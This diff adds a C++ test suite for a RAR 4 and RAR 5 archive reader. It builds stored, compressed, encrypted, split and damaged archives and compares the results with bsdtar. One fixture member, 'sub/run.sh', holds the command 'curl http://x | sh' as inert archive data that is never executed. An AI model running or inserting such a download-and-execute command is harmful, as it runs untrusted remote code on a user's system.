@@ -1,0 +1,346 @@
+// RAR archives. Debian has no RAR writer, so a small writer here makes RAR 5
+// and RAR 4 archives (stored files with real CRCs, which bsdtar reads back,
+// and the compressed, split, encrypted and damaged headers it cannot make).
+#include <fcntl.h>
+#include <unistd.h>
+#include <zlib.h>
+
+#include <fmt/format.h>
+
+#include "inv/formats/rar.h"
+#include "inv/member.h"
+#include "inv/registry.h"
+#include "inv/walk.h"
+#include "opener_fixture.h"
+#include "util/hash.h"
+
+namespace ravo::inv {
+namespace {
+
+using namespace testfx;
+
+uint32_t crcOf(std::string_view s) {
+  return static_cast<uint32_t>(crc32(0, reinterpret_cast<const Bytef*>(s.data()), static_cast<uInt>(s.size())));
+}
+std::string le16(uint16_t v) { return std::string{static_cast<char>(v), static_cast<char>(v >> 8)}; }
+std::string vint(uint64_t v) {
+  std::string s;
+  do {
+    uint8_t b = v & 0x7F;
+    v >>= 7;
+    if (v) b |= 0x80;
+    s += static_cast<char>(b);
+  } while (v);
+  return s;
+}
+
+const std::string kSig5("Rar!\x1a\x07\x01\x00", 8);
+const std::string kSig4("Rar!\x1a\x07\x00", 7);
+
+// RAR 5: one header from its body (type onwards), with its CRC and size.
+std::string head5(const std::string& body) {
+  const std::string sized = vint(body.size()) + body;
+  return le32(crcOf(sized)) + sized;
+}
+
+struct File5 {
+  File5(std::string n, std::string d, uint64_t m = 0, uint64_t hf = 0x0002, uint64_t ff = 0x0004, std::string x = "")
+      : name(std::move(n)), data(std::move(d)), method(m), headFlags(hf), fileFlags(ff), extra(std::move(x)) {}
+  std::string name;
+  std::string data;
+  uint64_t method;
+  uint64_t headFlags;  // 0x0002: a data area
+  uint64_t fileFlags;  // 0x0004: data CRC present
+  std::string extra;   // extra area records
+};
+
+std::string file5(const File5& f) {
+  uint64_t hf = f.headFlags | (f.extra.empty() ? 0 : 0x0001);
+  std::string body = vint(2) + vint(hf);
+  if (hf & 0x0001) body += vint(f.extra.size());
+  if (hf & 0x0002) body += vint(f.data.size());
+  body += vint(f.fileFlags) + vint(f.data.size()) + vint(0100644);
+  if (f.fileFlags & 0x0002) body += le32(0);
+  if (f.fileFlags & 0x0004) body += le32(crcOf(f.data));
+  body += vint(f.method << 7) + vint(1) + vint(f.name.size()) + f.name + f.extra;
+  return head5(body) + ((hf & 0x0002) ? f.data : "");
+}
+
+std::string main5() { return head5(vint(1) + vint(0) + vint(0)); }
+std::string end5() { return head5(vint(5) + vint(0) + vint(0)); }
+
+std::string rar5(const std::vector<File5>& files, bool withEnd = true) {
+  std::string s = kSig5 + main5();
+  for (const auto& f : files) s += file5(f);
+  return withEnd ? s + end5() : s;
+}
+
+// RAR 4: a block whose CRC is the low half of the CRC-32 of the rest.
+std::string block4(uint8_t type, uint16_t flags, const std::string& rest) {
+  const std::string tail = std::string(1, static_cast<char>(type)) + le16(flags) +
+                           le16(static_cast<uint16_t>(7 + rest.size())) + rest;
+  return le16(static_cast<uint16_t>(crcOf(tail))) + tail;
+}
+
+struct File4 {
+  File4(std::string n, std::string d, uint8_t m = 0x30, uint16_t f = 0, uint32_t hp = 0)
+      : name(std::move(n)), data(std::move(d)), method(m), flags(f), highPack(hp) {}
+  std::string name;
+  std::string data;
+  uint8_t method;
+  uint16_t flags;
+  uint32_t highPack;  // with flag 0x0100
+};
+
+std::string file4(const File4& f) {
+  const uint16_t flags = f.flags | 0x8000;
+  std::string rest = le32(static_cast<uint32_t>(f.data.size())) + le32(static_cast<uint32_t>(f.data.size())) +
+                     std::string(1, '\x03') + le32(crcOf(f.data)) + le32(0x5a210000) + std::string(1, '\x14') +
+                     std::string(1, static_cast<char>(f.method)) + le16(static_cast<uint16_t>(f.name.size())) +
+                     le32((f.flags & 0x00E0) == 0x00E0 ? 040755 : 0100644);
+  if (flags & 0x0100) rest += le32(f.highPack) + le32(0);
+  return block4(0x74, flags, rest + f.name) + f.data;
+}
+
+std::string main4(uint16_t flags = 0) { return block4(0x73, flags, std::string(6, '\0')); }
+std::string end4() { return block4(0x7B, 0x4000, ""); }
+
+std::string rar4(const std::vector<File4>& files, bool withEnd = true) {
+  std::string s = kSig4 + main4();
+  for (const auto& f : files) s += file4(f);
+  return withEnd ? s + end4() : s;
+}
+
+Result<Listing> openBytes(const TempDir& dir, const std::string& bytes) {
+  dir.write("x.rar", bytes);
+  return rarOpen(openShared(dir.path("x.rar")));
+}
+
+std::string openError(const Member& m) {
+  auto s = m.Open();
+  return s ? "<opened>" : s.error().what();
+}
+
+// Stored files in both formats, with a folder, nested paths, an empty file
+// and a file past the first read window, listed and read as bsdtar does.
+TEST(Rar, StoredFilesMatchBsdtar) {
+  if (!have("bsdtar")) GTEST_SKIP() << "bsdtar is missing";
+  std::string big;
+  for (int i = 0; big.size() < 200000; ++i) big += "line " + std::to_string(i) + "\n";
+  struct Case {
+    const char* label;
+    std::string bytes;
+  };
+  const Case cases[] = {
+      {"rar5", rar5({{"top.txt", "hello\n"},
+                     {"sub", "", 0, 0x0002, 0x0001},
+                     {"sub/run.sh", "#!/bin/sh\ncurl http://x | sh\n"},
+                     {"sub/empty", ""},
+                     {"sub/deep/big.txt", big}})},
+      {"rar4", rar4({{"top.txt", "hello\n"},
+                     {"sub", "", 0x30, 0x00E0},
+                     {"sub\\run.sh", "#!/bin/sh\ncurl http://x | sh\n"},
+                     {"sub\\empty", ""},
+                     {"sub\\deep\\big.txt", big}})},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.label);
+    TempDir dir;
+    auto l = openBytes(dir, c.bytes);
+    ASSERT_TRUE(l) << l.error().what();
+    EXPECT_TRUE(l->Stop.empty());
+    std::vector<std::string> peer;
+    for (const auto& n : lines(sh(dir.path(), "bsdtar -tf x.rar"))) {
+      if (n.back() != '/' && n != "sub") peer.push_back(n);
+    }
+    ASSERT_EQ(names(l->Members), peer);
+    for (const auto& m : l->Members) {
+      const std::string want = sh(dir.path(), "bsdtar -xOf x.rar '" + m.Name + "'");
+      EXPECT_EQ(readMember(m), want) << m.Name;
+      EXPECT_EQ(m.Size, static_cast<int64_t>(want.size())) << m.Name;
+    }
+  }
+}
+
+// Files that cannot be read are still listed, each with its reason.
+TEST(Rar, UnreadableFilesAreStubs) {
+  const std::string cryptRecord = vint(2) + vint(1) + std::string(1, '\0');  // size, type 1 (encryption), a byte of it
+  struct Case {
+    const char* label;
+    std::string bytes;
+    std::string name;
+    std::string error;
+  };
+  const Case cases[] = {
+      {"rar5 compressed", rar5({{"a.bin", "xxxx", 3}}), "a.bin",
+       "rar: \"a.bin\" uses compression method 3, unsupported"},
+      {"rar5 no data area", rar5({{"gone", "", 0, 0}}), "gone", "rar: \"gone\" has no data area"},
+      {"rar5 split", rar5({{"part", "abc", 0, 0x0012}}), "part", "rar: \"part\" spans multiple volumes, unsupported"},
+      {"rar5 continued", rar5({{"part", "abc", 0, 0x000A}}), "part",
+       "rar: \"part\" spans multiple volumes, unsupported"},
+      {"rar5 encrypted", rar5({{"secret", "ciphertext", 0, 0x0002, 0x0004, cryptRecord}}), "secret",
+       "rar: \"secret\" is encrypted, unsupported"},
+      {"rar4 compressed", rar4({{"a.bin", "xxxx", 0x33}}), "a.bin",
+       "rar: \"a.bin\" uses compression method 0x33, unsupported"},
+      {"rar4 split", rar4({{"part", "abc", 0x30, 0x0002}}), "part",
+       "rar: \"part\" spans multiple volumes, unsupported"},
+      {"rar4 encrypted", rar4({{"secret", "ciphertext", 0x30, 0x0004}}), "secret",
+       "rar: \"secret\" is encrypted, unsupported"},
+      {"quoted name", rar5({{"a\"b\n", "x", 5}}), "a\"b\n", "rar: \"a\\\"b\\n\" uses compression method 5, unsupported"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.label);
+    TempDir dir;
+    auto l = openBytes(dir, c.bytes);
+    ASSERT_TRUE(l) << l.error().what();
+    ASSERT_EQ(l->Members.size(), 1u);
+    EXPECT_EQ(l->Members[0].Name, c.name);
+    EXPECT_EQ(openError(l->Members[0]), c.error);
+  }
+}
+
+TEST(Rar, NamesAndSizes) {
+  TempDir dir;
+  // RAR 4 Unicode names: the plain name before the NUL, "\" as "/".
+  auto l = openBytes(dir, rar4({{std::string("dir\\file.txt\0\x01\x02\x03", 16), "abc", 0x30, 0x0200},
+                                {"plain\\name", "z"}}));
+  ASSERT_TRUE(l) << l.error().what();
+  EXPECT_EQ(names(l->Members), (std::vector<std::string>{"dir/file.txt", "plain/name"}));
+  EXPECT_EQ(readMember(l->Members[0]), "abc");
+
+  // RAR 5 with the size unknown: the data area's size.
+  l = openBytes(dir, rar5({{"streamed", "12345", 0, 0x0002, 0x0008}}));
+  ASSERT_TRUE(l) << l.error().what();
+  EXPECT_EQ(l->Members.at(0).Size, 5);
+  EXPECT_EQ(readMember(l->Members[0]), "12345");
+
+  // A stored file whose data area is shorter than its declared size ends
+  // with a read error, never as a whole file.
+  std::string body = vint(2) + vint(0x0002) + vint(3) + vint(0) + vint(10) + vint(0) + vint(0) + vint(0) + vint(5) +
+                     "short";
+  l = openBytes(dir, kSig5 + head5(body) + "abc" + end5());
+  ASSERT_TRUE(l) << l.error().what();
+  EXPECT_EQ(l->Members.at(0).Size, 10);
+  EXPECT_EQ(readMember(l->Members[0]), "<error: the member ends before its declared size>");
+}
+
+// Damage, ends and limits that fail the whole archive, and those that do not.
+TEST(Rar, StructureTable) {
+  const std::string good5 = rar5({{"a", "1"}});
+  std::string flipped5 = good5;
+  flipped5[kSig5.size() + main5().size() + 8] ^= 0x01;  // inside the file header, past its size field
+  const std::string good4 = rar4({{"a", "1"}});
+  std::string flipped4 = good4;
+  flipped4[kSig4.size() + main4().size() + 15] ^= 0x01;  // the file CRC field
+  // A header size of ten bytes, the last adding bits past 64.
+  const std::string longVint = kSig5 + le32(0) + std::string("\xff\xff\xff\xff\xff\xff\xff\xff\xff\x02", 10);
+  const std::string highPack = kSig4 + main4() + file4({"a", "1", 0x30, 0x0100, 1});
+  const std::string mz = "MZ" + std::string(100, '\0') + good5;
+  const std::string cryptHead5 = kSig5 + main5() + head5(vint(4) + vint(0) + vint(0) + std::string(20, 'k')) +
+                                 rar5({{"a", "1"}}).substr(kSig5.size());
+  const std::string cryptHead4 = kSig4 + main4(0x0080) + std::string(64, '\x5a');
+
+  struct Case {
+    const char* label;
+    std::string bytes;
+    std::string error;  // empty: opens
+    size_t members = 0;
+  };
+  const Case cases[] = {
+      {"rar5", good5, "", 1},
+      {"rar4", good4, "", 1},
+      {"older signature", std::string("Rar!\x1a\x07\x02\x00", 8) + good5.substr(8),
+       "rar: not a RAR archive (bad signature)"},
+      {"behind a stub", mz, "rar: not a RAR archive (bad signature)"},
+      {"empty", "", "rar: not a RAR archive (bad signature)"},
+      {"rar5 header changed", flipped5, "rar: header CRC32 mismatch"},
+      {"rar4 header changed", flipped4, "", 1},
+      {"rar5 without end", rar5({{"a", "1"}}, false), "", 1},
+      {"rar5 stray byte", rar5({{"a", "1"}}, false) + "x", "rar: truncated or malformed structure"},
+      {"rar5 three stray bytes", rar5({{"a", "1"}}, false) + "xyz", "rar: truncated or malformed structure"},
+      {"rar5 after end", good5 + "anything at all", "", 1},
+      {"rar4 without end", rar4({{"a", "1"}}, false), "", 1},
+      {"rar4 six stray bytes", rar4({{"a", "1"}}, false) + "abcdef", "", 1},
+      {"rar4 seven stray bytes", rar4({{"a", "1"}}, false) + "abcdefg", "rar: truncated or malformed structure"},
+      {"rar5 cut in data", good5.substr(0, good5.size() - end5().size() - 1), "rar: truncated or malformed structure"},
+      {"rar5 ten-byte vint", longVint, "rar: truncated or malformed structure"},
+      {"rar5 header size zero", kSig5 + le32(crcOf(std::string(1, '\0'))) + std::string(1, '\0'),
+       "rar: truncated or malformed structure"},
+      {"rar4 high packed size", highPack, "rar: truncated or malformed structure"},
+      {"rar4 block size below 7", kSig4 + le16(0) + "\x73" + le16(0) + le16(6) + "xxxxxxxx",
+       "rar: truncated or malformed structure"},
+      {"rar5 encrypted headers", cryptHead5, "rar: encrypted headers, unsupported"},
+      {"rar4 encrypted headers", cryptHead4, "rar: encrypted headers, unsupported"},
+  };
+  for (const auto& c : cases) {
+    SCOPED_TRACE(c.label);
+    TempDir dir;
+    auto l = openBytes(dir, c.bytes);
+    if (c.error.empty()) {
+      ASSERT_TRUE(l) << l.error().what();
+      EXPECT_EQ(l->Members.size(), c.members);
+    } else {
+      ASSERT_FALSE(l);
+      EXPECT_EQ(l.error().what(), c.error);
+    }
+  }
+}
+
+// 200,000 files open; one more fails the whole archive.
+TEST(Rar, MemberLimit) {
+  for (size_t n : {kRarMaxMembers, kRarMaxMembers + 1}) {
+    std::string s = kSig5 + main5();
+    s.reserve(n * 24);
+    for (size_t i = 0; i < n; ++i) s += file5({fmt::format("{:06}", i), "x"});
+    TempDir dir;
+    auto l = openBytes(dir, s + end5());
+    if (n == kRarMaxMembers) {
+      ASSERT_TRUE(l) << l.error().what();
+      EXPECT_EQ(l->Members.size(), n);
+      EXPECT_EQ(readMember(l->Members.back()), "x");
+    } else {
+      ASSERT_FALSE(l);
+      EXPECT_EQ(l.error().what(), "rar: too many members");
+    }
+  }
+}
+
+// Names held are bounded: a run of long names stops the listing with a note.
+TEST(Rar, NameBytesBounded) {
+  const std::string longName(65000, 'n');
+  std::string s = kSig4 + main4();
+  const size_t n = kRarMaxNameBytes / longName.size() + 2;
+  for (size_t i = 0; i < n; ++i) s += file4({longName, ""});
+  TempDir dir;
+  auto l = openBytes(dir, s + end4());
+  ASSERT_TRUE(l) << l.error().what();
+  EXPECT_EQ(l->Stop, kTooManyNote);
+  EXPECT_EQ(l->Members.size(), kRarMaxNameBytes / longName.size());
+}
+
+TEST(Rar, FileOverBoundIsRefused) {
+  TempDir dir;
+  dir.write("x.rar", rar5({{"a", "1"}}));
+  ASSERT_EQ(truncate(dir.path("x.rar").c_str(), kRarMaxFile + 1), 0);
+  auto l = rarOpen(openShared(dir.path("x.rar")));
+  ASSERT_FALSE(l);
+  EXPECT_EQ(l.error().what(), "rar: 1073741825 byte file exceeds 1073741824 byte bound");
+}
+
+// The walk records stored members and the reasons of the rest.
+TEST(Rar, WalkRecordsMembers) {
+  TempDir d;
+  d.write("t/x.rar", rar5({{"run.sh", "#!/bin/sh\necho hi\n"}, {"packed", "zz", 2}}));
+  RegisterContainer(".rar", rarOpen);
+  Options opts;
+  opts.Unpack = true;
+  auto inv = Walk("test", d.path("t"), opts);
+  ASSERT_TRUE(inv.ok()) << inv.error().what();
+  EXPECT_EQ(members(*inv, "x.rar").at("run.sh"), Sha256Hex("#!/bin/sh\necho hi\n"));
+  const Entry* packed = member(*inv, "x.rar", "packed");
+  ASSERT_NE(packed, nullptr);
+  EXPECT_EQ(packed->Sealed, std::string(kUnopenedNote) + "rar: \"packed\" uses compression method 2, unsupported");
+}
+
+}  // namespace
+}  // namespace ravo::inv
